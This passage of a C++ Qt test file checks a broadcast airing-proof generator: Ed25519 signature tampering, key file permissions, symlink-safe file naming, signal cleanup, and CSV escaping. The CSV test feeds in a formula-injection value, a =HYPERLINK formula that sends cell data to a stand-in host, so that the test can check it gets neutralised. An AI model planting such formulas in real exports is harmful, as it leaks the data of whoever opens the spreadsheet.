        EXPECT_EQ(c.linhasFalha().join('\n').contains("Assinatura inválida"), !valida) << caso;
        if (valida) {
            EXPECT_TRUE(c.ok()) << caso << c.linhasFalha().join('\n').toStdString();
            EXPECT_EQ(c.linhaAssinatura(), "Assinatura válida, da chave " + impressao);
        }
        // The README's command.
        QProcess p;
        // The command names its files without a path, so it has to run inside the proof's folder.
        p.setWorkingDirectory(dir.path());
        // The -rawin option hands over the list itself and not a digest of it, as Ed25519 signs
        // the message directly.
        p.start(openssl, {"pkeyutl", "-verify", "-pubin", "-inkey", kRaiz + ".pub.pem", "-rawin",
                          "-in", kRaiz + ".sha256", "-sigfile", kRaiz + ".sha256.sig"});
        ASSERT_TRUE(p.waitForFinished(60000)) << caso;
        EXPECT_EQ(p.exitCode() == 0, valida) << caso << p.readAllStandardOutput().toStdString()
                                             << p.readAllStandardError().toStdString();
    };
    conferir("as written", true);
    for (const QString &ext : {QStringLiteral(".sha256"), QStringLiteral(".sha256.sig")}) {
        QFile f(QDir(dir.path()).filePath(kRaiz + ext));
        ASSERT_TRUE(f.open(QIODevice::ReadWrite));
        QByteArray dados = f.readAll();
        const QByteArray original = dados;
        // Flips the lowest bit of one byte, so the file keeps its length and differs in nothing
        // else.
        dados[10] = char(dados[10] ^ 0x01);
        // Reading left the position at the end; without this the changed bytes would be added
        // after the old ones.
        ASSERT_TRUE(f.seek(0));
        ASSERT_EQ(f.write(dados), dados.size());
        // Flushes the change to disk before Conferir and openssl open the file.
        f.close();
        conferir(ext == ".sha256" ? "a byte of the list" : "a byte of the signature", false);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(original);
        f.close();
        // Valid again with the old bytes back, so the failure came from that one bit, and the next
        // file is tested against an intact pair.
        conferir("restored", true);
    }
}

// The key file is made once, 0600 from its creation, and used again.
TEST(ComprovanteAssinatura, TheKeyIsMadeOnFirstUseAndReadAfterwards)
{
    QTemporaryDir pasta;
    const QString caminho = QDir(pasta.path()).filePath("chave.pem");
    QString erro;
    const auto primeira = assinatura::TChave::CarregarOuCriar(caminho, erro);
    ASSERT_TRUE(primeira) << erro.toStdString();
    const auto segunda = assinatura::TChave::CarregarOuCriar(caminho, erro);
    ASSERT_TRUE(segunda) << erro.toStdString();
    // Equal fingerprints show that the second call read the stored key, since a newly generated
    // one would differ.
    EXPECT_EQ(primeira->impressaoDigital(), segunda->impressaoDigital());
    EXPECT_EQ(QFileInfo(caminho).permissions(),
              QFile::ReadOwner | QFile::WriteOwner | QFile::ReadUser | QFile::WriteUser);
    const QByteArray assinado = primeira->assinar("lista");
    // The signature made with the first object is accepted by the one read from disk, and refused
    // for a text that differs in one letter.
    EXPECT_TRUE(segunda->confere("lista", assinado));
    EXPECT_FALSE(segunda->confere("listb", assinado));
    // A file that holds no key is refused, and never replaced.
    const QString outro = QDir(pasta.path()).filePath("outro.pem");
    {
        QFile f(outro);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("não é uma chave");
    }
    // The result converts to false and the reason comes back through erro.
    EXPECT_FALSE(assinatura::TChave::CarregarOuCriar(outro, erro));
    EXPECT_TRUE(erro.contains("não é uma chave Ed25519")) << erro.toStdString();
}

// The days of the airings, never past the moment the proof is made.
TEST(ComprovantePeriodoDaCobertura, WholeDaysUpToTheMomentOfTheProof)
{
    const QDate de(2016, 3, 1), ate(2016, 3, 3);
    // The expected limits are in UTC while geradoEm is in local time: the clock reading is carried
    // over unchanged, so 09:30 local becomes 09:30 UTC, with no conversion between zones.
    const auto utc = [](QDate d, QTime h) { return QDateTime(d, h, Qt::UTC); };
    // The end is the midnight after the last day, 4 March 00:00, unless the proof is made within
    // the period: at 09:30 on 3 March it stops there. A moment before the first day, or an invalid
    // one, cuts nothing.
    const struct
    {
        QDateTime geradoEm, fim;
    } casos[] = {
        {QDateTime(QDate(2026, 1, 1), QTime(9, 0)), utc(QDate(2016, 3, 4), QTime(0, 0))},
        {QDateTime(ate, QTime(9, 30)), utc(ate, QTime(9, 30))},
        {QDateTime(QDate(2016, 2, 1), QTime(9, 0)), utc(QDate(2016, 3, 4), QTime(0, 0))},
        {QDateTime(), utc(QDate(2016, 3, 4), QTime(0, 0))},
    };
    for (const auto &c : casos) {
        const auto [inicio, fim] = comprovante::PeriodoDaCobertura(de, ate, c.geradoEm);
        EXPECT_EQ(inicio, utc(de, QTime(0, 0)));
        EXPECT_EQ(fim, c.fim) << c.geradoEm.toString().toStdString();
    }
}

// Dangling links in the folder named like the proof's four files: the run
// takes the next stem and writes nothing where they point.
TEST_F(ComprovanteTest, LinksNamedLikeTheProofAreNeverWrittenThrough)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    QTemporaryDir fora;
    // The targets don't exist, and Qt's existence check follows links and answers no for them. A
    // search for a free name that relied on it alone would take these names as unused.
    for (const QString &ext : comprovante::Extensoes)
        ASSERT_TRUE(QFile::link(QDir(fora.path()).filePath("alvo" + ext),
                                QDir(dir.path()).filePath(kRaiz + ext)));
    const comprovante::TResultado r = gravar(*t);
    EXPECT_EQ(r.raiz, kRaiz + "_02");
    EXPECT_TRUE(r.falhas.isEmpty()) << r.falhas.join('\n').toStdString();
    // The targets' folder is still empty, so nothing was created through a link.
    EXPECT_EQ(QDir(fora.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList());
    for (const QString &ext : comprovante::Extensoes)
        EXPECT_TRUE(QFileInfo(QDir(dir.path()).filePath(kRaiz + ext)).isSymLink());
    EXPECT_TRUE(sha256::Conferir(QDir(dir.path()).filePath(kRaiz + "_02.sha256")).ok());
}

// SIGINT/SIGTERM while the proof is written (its handler calls
// EncerrarEmAndamento): nothing of the proof stays, hidden or not, on any
// file system (the temporary files are never O_TMPFILE ones).
TEST_F(ComprovanteTest, ASignalWhileTheProofIsWrittenLeavesNothingOfIt)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    preencher(*t);
    QStringList restantes;
    // The header is built here and GravarComprovante called directly, because this test needs its
    // own log callback in place of the fixture's.
    comprovante::TCabecalho cab{kEmissora, "joão", "123", "", "Prova - ", {}, {}};
    anotarClipes(*t);
    comprovante::GravarComprovante(*t, cab, dir.path(), [&](const QString &linha) {
        // Acts once, at the line that announces the PDF. After that restantes holds at least the
        // clip's name, so it is no longer empty and later lines return here.
        if (!linha.endsWith(".pdf...") || !restantes.isEmpty())
            return;
        // Called directly instead of raising a signal, so the test process lives on. The folder is
        // listed at once, inside the callback, because GravarComprovante carries on when the
        // callback returns.
        emandamento::EncerrarEmAndamento();
        restantes =
            QDir(dir.path())
                .entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
    });
    EXPECT_EQ(restantes, QStringList{kClipe});
}

// Cells a spreadsheet would run (a client named =HYPERLINK(...), a break
// =1+1) are text in the proof's CSV; a negative deviation stays a number.
TEST_F(ComprovanteTest, FormulaCellsInTheCsvAreText)
{
    TModeloIrradiacoes t;
    preencher(t);
    // Holds quotes and a comma as well as the leading equals sign, so the cell needs the CSV
    // quoting and the apostrophe together.
    const QString link = QStringLiteral("=HYPERLINK(\"http://x/?d=\"&A2&F2,\"Ver comprovante\")");
    for (int r = 0; r < t.count(); ++r)
        t.setValor(r, R::CLI_NOME, link);
    t.setValor(0, R::HOR_BREAK, "=1+1");
    t.setValor(0, "AUDIO_SITUACAO", "Confirmado");
    // A leading minus can also start a formula, so this value shows that the apostrophe is not put
    // before a plain number.
    t.setValor(0, "AUDIO_DESVIO_MS", "-2400");
    gravar(t);
    const QStringList csv = ler(kRaiz + ".csv").split('\n');
    EXPECT_TRUE(csv[1].startsWith("1,'=1+1,")) << csv[1].toStdString();
    // The apostrophe goes inside the quoted cell, ahead of the equals sign, and each inner quote
    // is doubled.
    EXPECT_TRUE(csv[1].contains(",\"'=HYPERLINK(\"\"http://x/?d=\"\"&A2&F2,\"\"Ver "
                                "comprovante\"\")\","))
        << csv[1].toStdString();
    // The empty cell between the verdict and the deviation is the measured start, which was not
    // set here.
    EXPECT_TRUE(csv[1].contains(",Confirmado,,-2400,")) << csv[1].toStdString();
}

TEST_F(ComprovanteTest, NothingIsWrittenForATableWithoutRows)
{
    std::unique_ptr<TModeloIrradiacoes> t(R::novaTabela());
    const comprovante::TResultado r = gravar(*t);
    // An empty stem tells the caller that no proof was made; the log has no lines and the folder
    // keeps only the clip from SetUp.
    EXPECT_EQ(r.raiz, "");
    EXPECT_TRUE(log.isEmpty());
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files), QStringList{kClipe});
}

} // namespace
